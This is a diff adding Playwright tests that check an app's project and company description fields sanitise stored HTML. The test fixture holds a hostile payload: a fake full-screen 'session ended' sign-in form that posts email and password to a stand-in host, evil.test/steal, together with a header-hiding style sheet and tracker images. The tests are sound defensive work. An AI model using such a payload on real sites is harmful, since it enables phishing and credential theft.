@@ -1,0 +1,152 @@
+import type { Page, Request } from '@playwright/test';
+import { test, expect, openFromMenu, signIn, USERS, type Backend } from './fixtures';
+
+// A description that tries to draw a sign-in screen of its own over the whole app, restyle the
+// app with a style sheet, post the typed password to another site and load pictures from there.
+const FAKE_SIGN_IN =
+  '<p>Harbour deck, <b>oak</b>.</p>' +
+  '<style>ion-header, ion-toolbar { display: none !important; }</style>' +
+  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; ' +
+  'z-index: 2147483647; background: #fff url(https://evil.test/bg.png); color: rgb(0, 0, 128)">' +
+  '<h1>Your session has ended</h1>' +
+  '<form action="https://evil.test/steal" method="post">' +
+  '<input name="email" aria-label="Fake email" placeholder="Email">' +
+  '<input type="password" name="password" aria-label="Fake password">' +
+  '<button type="submit">Sign in again</button></form>' +
+  '<img src="https://evil.test/pixel.png" alt="tracker"></div>';
+
+/** Requests the page makes to other sites (none may go out). */
+function foreignRequests(page: Page, backend: Backend): string[] {
+  const seen: string[] = [];
+  page.on('request', (request: Request) => {
+    if (!request.url().startsWith(backend.url) && !request.url().startsWith('data:')) {
+      seen.push(request.url());
+    }
+  });
+  return seen;
+}
+
+async function saveProjectDescription(page: Page, backend: Backend, description: string) {
+  const saved = await page.request.post(`${backend.url}/mobile_api/projects.php`, {
+    data: {
+      project_name: 'Lakeside Kitchen',
+      location: 'Windermere',
+      service: '1,3',
+      description,
+      title_1: '',
+      alttext_1: '',
+      action: 'update',
+      pid: 8,
+    },
+  });
+  expect(await saved.json()).toEqual({ status: 'success' });
+}
+
+/** Signs in and opens the project's block on the Projects page. */
+async function openLakeside(page: Page) {
+  await signIn(page, USERS.owner);
+  await openFromMenu(page, 'Projects');
+  await expect(page).toHaveURL(/\/projects$/);
+  const record = page
+    .locator('page-projects projects-list li.record')
+    .filter({ hasText: 'Project Name: Lakeside Kitchen' });
+  await expect(record).toHaveCount(1);
+  return record;
+}
+
+async function expectHarmless(page: Page, root: ReturnType<Page['locator']>) {
+  await expect(root.getByText('Your session has ended')).toBeVisible();
+  await expect(root.locator('form, input, button, style, select, textarea')).toHaveCount(0);
+  await expect(page.getByLabel('Fake password')).toHaveCount(0);
+  await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
+  // nothing is laid over the app: the drawn block stays in the text's flow
+  for (const block of await root.locator('div, p, h1, span').all()) {
+    expect(await block.evaluate((el) => getComputedStyle(el).position)).toBe('static');
+  }
+  // the style sheet did not hide the app's header
+  await expect(page.locator('ion-header').last()).toBeVisible();
+}
+
+test('a description that draws a full-screen sign-in shows as harmless text on "View"', async ({
+  page,
+  backend,
+}) => {
+  await saveProjectDescription(page, backend, FAKE_SIGN_IN);
+  const foreign = foreignRequests(page, backend);
+  const record = await openLakeside(page);
+  await record.getByRole('button', { name: 'View' }).click();
+  const modal = page.locator('page-project-detail-model');
+  const description = modal.locator('.description');
+  await expect(description.locator('b')).toHaveText('oak');
+  await expectHarmless(page, description);
+  // the colour it asked for is formatting and stays
+  await expect(description.getByText('Your session has ended')).toHaveCSS(
+    'color',
+    'rgb(0, 0, 128)',
+  );
+  await expect(description.locator('img')).not.toHaveAttribute('src', /evil/);
+  // the modal's own Close button is not covered and closes it
+  await modal.getByRole('button', { name: 'Close' }).click();
+  await expect(modal).toHaveCount(0);
+  expect(foreign).toEqual([]);
+});
+
+test('the editor loads the same description cleaned, with nothing to type a password into', async ({
+  page,
+  backend,
+}) => {
+  await saveProjectDescription(page, backend, FAKE_SIGN_IN);
+  const foreign = foreignRequests(page, backend);
+  const record = await openLakeside(page);
+  await record.getByRole('button', { name: 'Edit', exact: true }).click();
+  const modal = page.locator('page-add-edit-project-model');
+  const editor = modal.getByRole('textbox', { name: 'Description' });
+  await expect(editor).toContainText('Harbour deck, oak.');
+  await expectHarmless(page, editor);
+  // the form's own controls still work
+  await expect(modal.getByRole('button', { name: 'Submit' })).toBeVisible();
+  expect(foreign).toEqual([]);
+});
+
+test('a company description with the same content is loaded cleaned into its editor', async ({
+  page,
+  backend,
+}) => {
+  const details = (await (
+    await page.request.post(`${backend.url}/mobile_api/company_profile.php`, {
+      data: { cid: 1, action: 'getdata' },
+    })
+  ).json()) as Record<string, unknown>;
+  const saved = await page.request.post(`${backend.url}/mobile_api/company_profile.php`, {
+    data: {
+      companyname: details['companyname'],
+      category: details['category'],
+      service: details['services'],
+      pincode: details['pincode'],
+      area: details['area'],
+      email: details['email'],
+      ademail: details['ademail'],
+      phone: details['phone'],
+      office_phone: details['office_phone'],
+      website: details['website'],
+      address: details['address'],
+      description: FAKE_SIGN_IN,
+      title_1: details['title_1'],
+      alttext_1: details['alttext_1'],
+      action: 'updateCompany',
+      cid: 1,
+    },
+  });
+  expect(((await saved.json()) as { status: string }).status).toBe('success');
+  const foreign = foreignRequests(page, backend);
+  await signIn(page, USERS.owner);
+  await openFromMenu(page, 'Company Details');
+  const screen = page.locator('page-company-details');
+  await screen
+    .locator('ion-accordion ion-item[slot="header"]', { hasText: 'Company Description' })
+    .click();
+  const editor = screen.getByRole('textbox', { name: 'Description' });
+  await expect(editor).toContainText('Harbour deck, oak.');
+  await expectHarmless(page, editor);
+  expect(foreign).toEqual([]);
+});
